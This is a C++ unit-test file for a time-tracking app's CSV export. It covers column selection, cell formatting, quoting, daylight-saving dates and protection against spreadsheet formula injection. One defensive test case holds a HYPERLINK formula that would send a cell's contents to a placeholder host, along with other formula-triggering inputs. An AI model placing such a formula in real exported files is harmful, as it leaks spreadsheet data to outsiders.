// The column table, the cell texts and the CSV writer over rows.
#include <gtest/gtest.h>

#include "exchange/export.hpp"
#include "exchange/report_export.hpp"
#include "exchange/tests/exchange_fixture.hpp"

namespace th::exchange::testing {
namespace {

// Checks the export from the column table down to whole CSV lines: which columns a list of keys
// selects, what text a cell gets, and how lines are quoted, skipped, dated and guarded against
// formulas. Rows are built in memory, without a store. The date test also compares the line
// writer, which is kept across rows, with export_cell, which is called afresh for each cell.
TEST(ExportColumns, ResolvedByExactKeyInTheGivenOrder) {
  struct Case {
    const char* name;
    std::vector<std::string> keys;
    std::vector<std::size_t> columns;
  } cases[] = {
      {"given order", {"end_time", "user"}, {11, 0}},
      {"repeats keep the first place", {"tags", "tags", "nope", "User"}, {13}},
      {"nothing known gives all", {"nope"}, {0, 1, 2, 3, 4, 5, 6, 7, 8, 9, 10, 11, 12, 13}},
      {"empty gives all", {}, {0, 1, 2, 3, 4, 5, 6, 7, 8, 9, 10, 11, 12, 13}},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    EXPECT_EQ(resolve_export_columns(c.keys), c.columns);
  }
  float widths = 0;
  for (const ExportColumn& column : kExportColumns) widths += column.width;
  EXPECT_EQ(widths, 276.0f);
  // The thirteen Toggl column names have 93 characters; with 26 quotes and 12 commas that makes
  // 131.
  EXPECT_EQ(kCsvHeader.size(), 131u);
}

TEST(ExportCell, TextsOfEveryColumn) {
  // The fraction of a second matters: the start shows as 02:30:00, cut rather than rounded, while
  // the duration is taken from the full stamps. From 23:30:00.900 to 11:35:00 two days later is
  // 36:04:59.1, written 36:04:59, one second less than the shown times suggest.
  records::ReportRow r = row("Task", "2025-03-14T23:30:00.900Z", "2025-03-16T11:35:00Z");
  r.email = "a@b.c";
  r.billable = true;
  r.payment = 1234.567;
  r.tags = {{"Alpha", "#fff"}, {"Beta", std::nullopt}};
  const records::Zone plus3 = records::parse_timezone("+03:00");
  struct Case {
    std::size_t column;
    std::string text;
  } cases[] = {
      {0, "Anna"},     {1, "a@b.c"},       {4, "Task"},      {6, "Yes"},       {7, "1234.57"},      {8, "2025-03-15"},
      {9, "02:30:00"}, {10, "2025-03-16"}, {11, "14:35:00"}, {12, "36:04:59"}, {13, "Alpha, Beta"},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(std::string(kExportColumns[c.column].key));
    EXPECT_EQ(export_cell(c.column, r, plus3), c.text);
  }
  r.payment = 12.5;
  EXPECT_EQ(export_cell(7, r, plus3), "12.50");
  // An entry without a payment gets an empty cell, not "0.00".
  r.payment.reset();
  EXPECT_EQ(export_cell(7, r, plus3), "");
  r.billable = false;
  EXPECT_EQ(export_cell(6, r, plus3), "No");
  // An end before the start gives a zero duration, not a negative one.
  std::swap(r.start, r.end);
  EXPECT_EQ(export_cell(12, r, plus3), "00:00:00");
  r.tags.clear();
  EXPECT_EQ(join_tags(r), "");
}

std::string quoted(std::string_view text) {
  std::string out;
  append_csv_quoted(out, text);
  return out;
}

TEST(CsvWriter, QuotingAndSkippedRows) {
  EXPECT_EQ(quoted(""), "\"\"");
  EXPECT_EQ(quoted("say \"hi\", then\r\nleave"), "\"say \"\"hi\"\", then\r\nleave\"");

  // Neither row may be written: the first has a blank task, the second ends before it starts. The
  // file then holds just its header line.
  const std::vector<records::ReportRow> all_bad = {row("   ", "2025-03-14T09:00:00Z", "2025-03-14T10:00:00Z"),
                                                   row("Work", "2025-03-14T10:00:00Z", "2025-03-14T09:00:00Z")};
  for (bool byte_order_mark : {false, true}) {
    SCOPED_TRACE(byte_order_mark);
    std::string file;
    append_entries_csv_header(file, byte_order_mark);
    const records::Zone utc;
    EntriesCsvLines lines(utc);
    for (const records::ReportRow& r : all_bad) lines.append_row(file, r);
    EXPECT_EQ(file, (byte_order_mark ? "\xEF\xBB\xBF" : "") + std::string(kCsvHeader) + "\r\n");
  }
}

// One writer over rows that come newest first, as an export gives them: each
// line's dates are its own local days, across midnight and both clock changes,
// never the day of the line before.
TEST(CsvWriter, EachLineDatesItsOwnLocalDays) {
  // Berlin leaves summer time on 26 October 2025 at 01:00 UTC. In "the hour shown twice" 00:30 UTC
  // is 02:30 at +2 and 01:10 UTC is 02:10 at +1, so a 40-minute entry rightly seems to end before
  // it starts.
  struct Case {
    const char* name;
    const char* start;
    const char* end;
    const char* cells;  // start date and time, end date and time
  } cases[] = {
      {"after the autumn change", "2025-10-26T02:30:00Z", "2025-10-26T03:00:00Z",
       "\"2025-10-26\",\"03:30:00\",\"2025-10-26\",\"04:00:00\""},
      {"the hour shown twice", "2025-10-26T00:30:00Z", "2025-10-26T01:10:00Z",
       "\"2025-10-26\",\"02:30:00\",\"2025-10-26\",\"02:10:00\""},
      {"across local midnight", "2025-10-25T21:50:00Z", "2025-10-25T22:10:00Z",
       "\"2025-10-25\",\"23:50:00\",\"2025-10-26\",\"00:10:00\""},
      {"UTC's day before, the zone's same day", "2025-10-25T22:05:00Z", "2025-10-25T22:06:00Z",
       "\"2025-10-26\",\"00:05:00\",\"2025-10-26\",\"00:06:00\""},
      {"a year back", "2024-10-26T10:00:00Z", "2024-10-26T11:00:00Z",
       "\"2024-10-26\",\"12:00:00\",\"2024-10-26\",\"13:00:00\""},
      {"past the spring change", "2025-03-30T01:30:00Z", "2025-03-30T02:00:00Z",
       "\"2025-03-30\",\"03:30:00\",\"2025-03-30\",\"04:00:00\""},
      {"before it", "2025-03-30T00:30:00Z", "2025-03-30T00:59:59Z",
       "\"2025-03-30\",\"01:30:00\",\"2025-03-30\",\"01:59:59\""},
  };
  const std::optional<records::Zone> berlin = records::Zone::named("Europe/Berlin");
  ASSERT_TRUE(berlin);
  // The writer must stay outside the loop: with a new one per case, a day wrongly carried over
  // from the line before would go unnoticed.
  EntriesCsvLines lines(*berlin);
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    const records::ReportRow r = row("Work", c.start, c.end);
    std::string line;
    lines.append_row(line, r);
    EXPECT_NE(line.find(c.cells), std::string::npos) << line;
    // The same four cells come from export_cell, so both ways of dating a row have to agree.
    const std::string one_off = "\"" + export_cell(8, r, *berlin) + "\",\"" + export_cell(9, r, *berlin) + "\",\"" +
                                export_cell(10, r, *berlin) + "\",\"" + export_cell(11, r, *berlin) + "\"";
    EXPECT_EQ(one_off, c.cells);
  }
}

TEST(CsvWriter, GuardsCellsASpreadsheetWouldRunAsFormulas) {
  // A ' is put before a text that starts with =, +, -, @, a tab or a carriage return, or with one
  // or more ' followed by such a character. A ' before other text, or a space before =, adds
  // nothing.
  struct Case {
    const char* text;
    const char* written;
  } cases[] = {
      // run as formulas when opened: a leading '
      {"=HYPERLINK(\"http://x.test/?\"&A1)", "'=HYPERLINK(\"http://x.test/?\"&A1)"},
      {"+7 999", "'+7 999"},
      {"-5 min", "'-5 min"},
      {"@SUM(A1)", "'@SUM(A1)"},
      {"\tcmd", "'\tcmd"},
      {"\rcmd", "'\rcmd"},
      // already in the guarded form: one more ', so the import's one less gives it back
      {"'=x", "''=x"},
      {"''-1", "'''-1"},
      // safe as they are
      {"a=b", "a=b"},
      {"'quoted", "'quoted"},
      {" =x", " =x"},
      {"", ""},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.text);
    // Every text cell of the line: user, email, client, project, task, description and tags.
    records::ReportRow r = row(*c.text ? c.text : "x", "2025-03-14T09:00:00Z", "2025-03-14T10:00:00Z");
    r.user = r.email = r.client = r.project = r.description = c.text;
    r.tags = {{c.text, std::nullopt}};
    const std::string cell = quoted(c.written);
    // A row with a blank task is skipped, so the empty case uses "x" as its task and still gets a
    // line to compare.
    const std::string task = *c.text ? cell : quoted("x");
    std::string line;
    const records::Zone utc;
    EntriesCsvLines(utc).append_row(line, r);
    EXPECT_EQ(line, cell + "," + cell + "," + cell + "," + cell + "," + task + "," + cell +
                        ",\"No\",\"2025-03-14\",\"09:00:00\",\"2025-03-14\","
                        "\"10:00:00\",\"01:00:00\"," +
                        cell + "\r\n");
    // Removing the guard must give back the exact text: "''=x" loses one ' and becomes "'=x",
    // while "'quoted" keeps its own.
    EXPECT_EQ(without_formula_guard(c.written), c.text);
  }
}

}  // namespace
}  // namespace th::exchange::testing
